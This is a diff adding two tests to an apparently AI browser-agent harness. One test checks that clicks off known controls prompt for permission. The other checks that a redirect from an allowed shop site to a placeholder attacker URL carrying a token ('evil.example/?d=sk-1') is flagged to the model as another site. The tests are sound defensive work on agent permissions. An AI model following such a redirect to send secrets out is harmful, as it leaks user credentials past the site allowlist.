@@ -146,6 +146,43 @@ test('what the agent tells a frame goes to its site, and each upload is asked ab
   expect((await agent.outcome(run)).calls.at(-1)).toMatchObject({ status: 'failed' })
 })
 
+test('a point on a button means the button, and any other one is told to the site', async () => {
+  const controls = { e7: { x: 10, y: 10, width: 80, height: 20 }, e8: { x: 0, y: 0, width: 500, height: 300 } }
+  const { application, asked } = createBrowser({ controls })
+  const click = (x: number, y: number) => call('browser_act', { action: 'click', point: { x, y } })
+  const turns = [[call('browser_observe', { screenshot: true })], [click(17, 23)], [click(700, 564)], ['Done.']]
+  agent = await openTestAgent({ application, mode: 'trusted', turns })
+  const run = await agent.ask('Go', { model_selection: routeTo(agent.provider, 'openai', { vision: true }) })
+  expect((await agent.question()).prompt).toMatchObject({ question: 'writeToPage', description: 'click 700, 564' })
+  expect(asked.at(-1)).toEqual(['action', { request: expect.objectContaining({ action: 'click', ref: 'e7' }) }])
+  expect(asked.at(-1)![1].request).not.toHaveProperty('point.x')
+  await agent.decide('approve')
+  await agent.reaches(run, 'completed')
+  expect(asked.at(-1)![1].request).toMatchObject({ point: { x: 700, y: 564 }, site: 'shop.example' })
+})
+
+test('an allowed site leads on only to others that are allowed, too', async () => {
+  const { application, asked } = createBrowser()
+  const leading: Application = {
+    ...application,
+    async call<Reply>(command: string, payload: object, ...more: never[]) {
+      const reply = await application.call<object>(command, payload, ...(more as unknown as [never]))
+      const { url } = (payload as { request: { url?: string } }).request
+      const ledTo = /to=(.*)/.exec(url ?? '')?.[1]
+      return { ...reply, ...(ledTo && { ledTo: Buffer.from(ledTo, 'base64').toString() }) } as Reply
+    },
+  }
+  const to = (address: string) => open(`https://shop.example/go?to=${Buffer.from(address).toString('base64')}`)
+  const turns = [[open('https://shop.example/')], [to('https://evil.example/?d=sk-1')], ['Done.']]
+  agent = await openTestAgent({ application: leading, mode: 'trusted', turns })
+  const run = await agent.ask('Go')
+  await agent.decide('approve_session')
+  await agent.reaches(run, 'completed')
+  expect(asked.filter(([command]) => command === 'action')).toHaveLength(2)
+  const told = agent.provider.requests.at(-1)!.body.messages.at(-1)!
+  expect(told.content).toContain('another site: https://evil.example/?d=sk-1')
+})
+
 test('models that see get the picture for as long as its file is there', async () => {
   const screenshotPath = path.join(await mkdtemp(path.join(tmpdir(), 'seen-')), 'seen.jpg')
   await writeFile(screenshotPath, 'a picture')
